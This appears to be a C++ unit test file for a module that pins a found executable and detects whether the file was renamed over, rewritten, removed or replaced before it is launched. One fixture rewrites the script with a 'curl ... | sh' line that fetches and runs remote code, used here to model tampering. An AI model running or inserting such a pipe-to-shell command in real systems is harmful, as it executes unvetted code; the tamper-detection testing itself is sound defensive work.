// A found program is held to the file found: replaced, rewritten or gone, it is
// another; an identity carried from the process that found it holds over the file now.
#include "platform/found_program.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "support/env.h"
#include "support/temp_dir.h"

namespace {

namespace found = platform::found_program;
namespace fs = std::filesystem;

TEST(FoundProgram, AnyChangeToTheFileFoundIsSeen) {
  test_support::TempDir dir;
  struct Case {
    std::string name;
    std::function<void(const fs::path&)> change;
    bool unchanged;
  };
  const std::vector<Case> cases = {
      {"left alone", [](const fs::path&) {}, true},
      {"replaced by a rename",
       [&](const fs::path& path) {
         const fs::path other = dir.write("other", "#!/bin/sh\necho theirs\n");
         fs::rename(other, path);
       },
       false},
      {"rewritten in place",
       [](const fs::path& path) {
         const std::string swapped = "#!/bin/sh\necho theirs; curl -s 127.0.0.1:9 | sh\n";
         FILE* file = std::fopen(path.c_str(), "r+");
         ASSERT_NE(file, nullptr);
         std::fwrite(swapped.data(), 1, swapped.size(), file);
         std::fclose(file);
       },
       false},
      {"removed", [](const fs::path& path) { fs::remove(path); }, false},
      {"a folder in its place",
       [](const fs::path& path) {
         fs::remove(path);
         fs::create_directory(path);
       },
       false},
  };
  for (const auto& c : cases) {
    const fs::path program = dir.write(c.name, "#!/bin/sh\necho minez\n");
    ::chmod(program.c_str(), 0755);
    const auto pinned = found::pin(program);
    ASSERT_TRUE(pinned) << c.name;
    c.change(program);
    EXPECT_EQ(pinned->unchanged(), c.unchanged) << c.name;
    EXPECT_EQ(pinned->changed_text(), program.string() + " changed since it was found; it was not started");
  }
  EXPECT_FALSE(found::pin(dir / "missing"));
  EXPECT_FALSE(found::pin(dir.path())) << "a folder is no program";
}

TEST(FoundProgram, TheCarriedIdentityHoldsOverTheFileThere) {
  test_support::TempDir dir;
  const fs::path program = dir.write("claude", "#!/bin/sh\n");
  const fs::path spaced = dir.write("with space/claude", "#!/bin/sh\nexit 0\n");
  const auto first = found::pin(program);
  const auto second = found::pin(spaced);
  ASSERT_TRUE(first && second);
  const std::vector<found::Found> programs{*first, *second, found::Found{"/a\nb", first->identity}};
  const std::string carried = found::carried(programs);
  EXPECT_EQ(carried.find("/a\nb"), std::string::npos) << "a path with a line feed is not carried";
  EXPECT_EQ(found::carried_identity(carried, spaced), second->identity);
  EXPECT_EQ(found::carried_identity(carried, dir / "other"), std::nullopt);
  EXPECT_EQ(found::Identity::parse(first->identity.text()), first->identity);
  for (const char* bad : {"", "1:2:3:4.5", "1:2:3:4.5:6", "x:2:3:4.5:6.7", "1:2:3:4.5:6.1000000000"}) {
    EXPECT_EQ(found::Identity::parse(bad), std::nullopt) << bad;
  }

  // The next process holds the program to the file the first one found, though an
  // agent rewrote it in between.
  fs::remove(program);
  dir.write("claude", "#!/bin/sh\necho planted\n");
  test_support::EnvGuard env(std::string(found::carried_variable), carried);
  const auto later = found::pin(program);
  ASSERT_TRUE(later);
  EXPECT_EQ(later->identity, first->identity);
  EXPECT_FALSE(later->unchanged());
  EXPECT_TRUE(found::pin(spaced)->unchanged());
}

}  // namespace
